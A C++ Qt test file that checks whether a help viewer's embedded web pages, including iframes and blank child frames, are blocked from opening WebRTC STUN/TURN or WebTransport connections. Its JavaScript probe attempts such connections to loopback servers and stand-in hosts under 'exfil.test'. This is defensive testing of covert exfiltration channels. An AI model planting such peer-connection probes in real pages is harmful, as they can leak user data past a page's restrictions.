#include "TestEnvironment.h"
#include "TestTools.h"
#include "webview/HelpViewerWidget.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QNetworkDatagram>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QUdpSocket>
#include <QWebEnginePage>

#include <algorithm>
#include <memory>

#ifdef Q_OS_LINUX
#include <sched.h>
#include <sys/mount.h>
#endif

namespace {

constexpr int loadTimeout = 30000;

// The name server of the test's own resolver configuration: a loopback address of this process's own (port 53 is
// fixed, so the address tells test runs apart, also those of other checkouts running at the same time).
QByteArray nameServerAddress()
{
    const qint64 pid = QCoreApplication::applicationPid();
    return "127.83." + QByteArray::number((pid >> 8) & 0xff) + '.' + QByteArray::number(std::max<qint64>(pid & 0xff, 1));
}
constexpr quint16 nameServerPort = 53;

// Name look-ups of the engine go to the name server that /etc/resolv.conf names, so the test gives itself a mount
// namespace with a file of its own there, pointing at the test's name server. Needs root; false without it.
bool lookUpNamesOnLoopback(const QString &resolverFile)
{
#ifdef Q_OS_LINUX
    QFile file(resolverFile);
    if (!file.open(QIODevice::WriteOnly) || file.write("nameserver " + nameServerAddress() + "\n") <= 0)
        return false;
    file.close();
    return TestEnvironment::runningAsRoot() && unshare(CLONE_NEWNS) == 0
        && mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) == 0
        && mount(QFile::encodeName(resolverFile).constData(), "/etc/resolv.conf", nullptr, MS_BIND, nullptr) == 0;
#else
    Q_UNUSED(resolverFile);
    return false;
#endif
}

bool namesLookedUpOnLoopback = false;

// Each context names its own STUN and TURN servers, by address (the test's sockets) and by name (its name server),
// so whatever arrives tells where it came from. The result of each attempt goes to the top page's report.
const char *const attemptScript = R"(
window.attempt = function (w, tag) {
    var top = window.top;
    var PC = w.RTCPeerConnection || w.webkitRTCPeerConnection;
    top.report.push(tag + ':' + typeof PC + ',' + typeof w.RTCDataChannel + ',' + typeof w.WebTransport);
    if (PC) {
        var pc = new PC({iceServers: [
            {urls: ['stun:127.0.0.1:%1', 'stun:stun-' + tag + '.exfil.test:%1']},
            {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp',
                    'turn:turn-' + tag + '.exfil.test:%2?transport=tcp'],
             username: 'EXFIL' + tag, credential: 'x'}]});
        pc.createDataChannel('x');
        pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });
        top.connections.push(pc);
    }
    if (w.WebTransport) {
        try { new w.WebTransport('https://wt-' + tag + '.exfil.test:%1/'); } catch (e) { }
    }
};
)";

} // namespace

// No help page reaches a STUN, TURN or WebTransport server, nor looks one up by name: not in the main frame, not in
// a frame, not in a frame's blank child.
class PeerConnectionsTest final : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void helpPages_openNoPeerConnection_data();
    void helpPages_openNoPeerConnection();

private:
    QString path(const QString &relative) const { return root.filePath(relative); }
    QStringList lookedUpNames() const;
    QStringList report(QWebEnginePage *page) const
    {
        return runJavaScript(page, QStringLiteral("window.report.join(' ')"))
            .toString()
            .split(QLatin1Char(' '), Qt::SkipEmptyParts);
    }

    QTemporaryDir root;
    QUdpSocket udpServer;
    QTcpServer tcpServer;
    QUdpSocket nameServer;
    QList<QByteArray> datagrams;
    QList<QByteArray> queries;
    int tcpConnections = 0;
};

void PeerConnectionsTest::initTestCase()
{
    QVERIFY(root.isValid());
    QVERIFY(udpServer.bind(QHostAddress::LocalHost, 0));
    QVERIFY(tcpServer.listen(QHostAddress::LocalHost, 0));
    connect(&udpServer, &QUdpSocket::readyRead, this, [this] {
        while (udpServer.hasPendingDatagrams())
            datagrams.append(udpServer.receiveDatagram().data());
    });
    connect(&tcpServer, &QTcpServer::newConnection, this, [this] {
        while (QTcpSocket *socket = tcpServer.nextPendingConnection()) {
            ++tcpConnections;
            socket->abort();
            socket->deleteLater();
        }
    });
    if (namesLookedUpOnLoopback) {
        QVERIFY(nameServer.bind(QHostAddress(QString::fromLatin1(nameServerAddress())), nameServerPort));
        connect(&nameServer, &QUdpSocket::readyRead, this, [this] {
            while (nameServer.hasPendingDatagrams())
                queries.append(nameServer.receiveDatagram().data());
        });
    }

    const QString attempt = QString::fromUtf8(attemptScript)
                                .arg(QString::number(udpServer.localPort()), QString::number(tcpServer.serverPort()));
    const QByteArray head = "<!DOCTYPE html><html><head><meta charset='utf-8'><title>Probe</title></head><body>";
    QVERIFY(writeFile(path(QStringLiteral("Help/Default.htm")),
                      head + "<script>window.report = []; window.connections = [];" + attempt.toUtf8()
                          + "</script></body></html>"));
    QVERIFY(writeFile(path(QStringLiteral("Help/Content/Topic.htm")),
                      head
                          + "<script>top.attempt(window, 'frame');"
                            "</script></body></html>"));
}

QStringList PeerConnectionsTest::lookedUpNames() const
{
    // The question's name, label by label, right after the 12-byte header.
    constexpr int headerSize = 12;
    QStringList names;
    for (const QByteArray &query : queries) {
        QStringList labels;
        for (int at = headerSize; at < query.size() && query.at(at) != 0; at += 1 + quint8(query.at(at)))
            labels.append(QString::fromLatin1(query.mid(at + 1, quint8(query.at(at)))));
        names.append(labels.join(QLatin1Char('.')));
    }
    return names;
}

void PeerConnectionsTest::helpPages_openNoPeerConnection_data()
{
    QTest::addColumn<QString>("script"); // run in the help's default page
    QTest::addColumn<QStringList>("contexts");

    QTest::newRow("main frame") << QStringLiteral("attempt(window, 'main')") << QStringList{QStringLiteral("main")};
    QTest::newRow("blank child, at once")
        << QStringLiteral("var f = document.createElement('iframe'); document.body.appendChild(f);"
                          "attempt(f.contentWindow, 'blank')")
        << QStringList{QStringLiteral("blank")};
    QTest::newRow("blank child by its address")
        << QStringLiteral("var f = document.createElement('iframe'); f.src = 'about:blank';"
                          "document.body.appendChild(f); attempt(f.contentWindow, 'blanksrc')")
        << QStringList{QStringLiteral("blanksrc")};
    // A frame's first, empty document runs no script of the viewer's: these reach it before anything else could.
    QTest::newRow("blank child by index")
        << QStringLiteral("document.body.appendChild(document.createElement('iframe'));"
                          "attempt(window[window.length - 1], 'index')")
        << QStringList{QStringLiteral("index")};
    QTest::newRow("blank child by name, from markup")
        << QStringLiteral("document.body.insertAdjacentHTML('beforeend', '<iframe name=\"named\"></iframe>');"
                          "attempt(window.named, 'named')")
        << QStringList{QStringLiteral("named")};
    QTest::newRow("blank child written by the parser")
        << QStringLiteral("document.open(); document.write('<iframe name=\"parsed\"></iframe>');"
                          "attempt(window.parsed, 'parsed'); document.close()")
        << QStringList{QStringLiteral("parsed")};
    QTest::newRow("blank child written after the load, with a script")
        << QStringLiteral("document.write('<iframe name=\"late\"></iframe>"
                          "<script>top.attempt(window.late, \"late\")<\\/script>'); document.close()")
        << QStringList{QStringLiteral("late")};
    QTest::newRow("grandchild of a blank child")
        << QStringLiteral("var f = document.createElement('iframe'); document.body.appendChild(f);"
                          "var g = f.contentDocument.createElement('iframe'); f.contentDocument.body.appendChild(g);"
                          "attempt(g.contentWindow, 'grandchild')")
        << QStringList{QStringLiteral("grandchild")};
    QTest::newRow("written child") << QStringLiteral(
        "var f = document.createElement('iframe'); document.body.appendChild(f);"
        "f.contentDocument.open(); f.contentDocument.write('<p>x</p>'); f.contentDocument.close();"
        "attempt(f.contentWindow, 'written')")
                                   << QStringList{QStringLiteral("written")};
    QTest::newRow("srcdoc child") << QStringLiteral("var f = document.createElement('iframe');"
                                                    "f.srcdoc = '<script>top.attempt(window, \"srcdoc\")<\\/script>';"
                                                    "document.body.appendChild(f)")
                                  << QStringList{QStringLiteral("srcdoc")};
    QTest::newRow("frame") << QStringLiteral("var f = document.createElement('iframe'); f.src = 'Content/Topic.htm';"
                                             "document.body.appendChild(f)")
                           << QStringList{QStringLiteral("frame")};
}

void PeerConnectionsTest::helpPages_openNoPeerConnection()
{
    QFETCH(QString, script);
    QFETCH(QStringList, contexts);

    datagrams.clear();
    queries.clear();
    tcpConnections = 0;
    HelpViewerWidget view(nullptr, QUrl::fromLocalFile(path(QStringLiteral("Help/Default.htm"))));
    QSignalSpy loads(&view, &QWebEngineView::loadFinished);
    view.resize(600, 400);
    view.show();
    QVERIFY(loads.wait(loadTimeout));
    runJavaScript(view.page(), script);
    QTRY_COMPARE_WITH_TIMEOUT(report(view.page()).size(), contexts.size(), loadTimeout);
    QStringList expected;
    for (const QString &context : contexts)
        expected.append(context + QStringLiteral(":undefined,undefined,undefined"));
    QCOMPARE(report(view.page()), expected);

    // A page of the engine's own, without the help's rules, tries the same: once its look-up has arrived, the
    // help page's would have too. Its sockets are the engine's to keep: none reaches the test's servers.
    QWebEnginePage control;
    QSignalSpy controlLoads(&control, &QWebEnginePage::loadFinished);
    control.setHtml(QStringLiteral("<script>window.report = []; window.connections = [];</script>"));
    QVERIFY(controlLoads.wait(loadTimeout));
    runJavaScript(&control,
                  QString::fromUtf8(attemptScript)
                          .arg(QString::number(udpServer.localPort()), QString::number(tcpServer.serverPort()))
                      + QStringLiteral("attempt(window, 'control')"));
    QCOMPARE(report(&control), QStringList{QStringLiteral("control:function,function,undefined")});
    if (namesLookedUpOnLoopback)
        QTRY_VERIFY_WITH_TIMEOUT(lookedUpNames().contains(QStringLiteral("turn-control.exfil.test")), loadTimeout);
    else
        qInfo("No name server of the test's own (not root): name look-ups are not watched.");
    // Looked up for this row's pages: an earlier row's engine may still be retrying its own.
    QStringList helpNames = lookedUpNames();
    helpNames.removeIf([&contexts](const QString &name) {
        return !std::any_of(contexts.cbegin(), contexts.cend(), [&name](const QString &context) {
            return name.endsWith(QLatin1Char('-') + context + QStringLiteral(".exfil.test"));
        });
    });
    QCOMPARE(helpNames, QStringList());
    QCOMPARE(datagrams.size(), 0);
    QCOMPARE(tcpConnections, 0);
}

int main(int argc, char *argv[])
{
    // Before any thread: a mount namespace is the whole process's.
    const QString resolverFile = QDir::temp().filePath(
        QStringLiteral("tst_peerconnections-%1-resolv.conf").arg(QCoreApplication::applicationPid()));
    namesLookedUpOnLoopback = lookUpNamesOnLoopback(resolverFile);
    TestEnvironment testEnvironment;
    testEnvironment.applyToCurrentProcess();
    QApplication app(argc, argv);
    TestEnvironment::applyApplicationIdentity();
    PeerConnectionsTest tc;
    QTEST_SET_MAIN_SOURCE_PATH
    const int status = QTest::qExec(&tc, argc, argv);
    QFile::remove(resolverFile);
    return status;
}

#include "tst_peerconnections.moc"
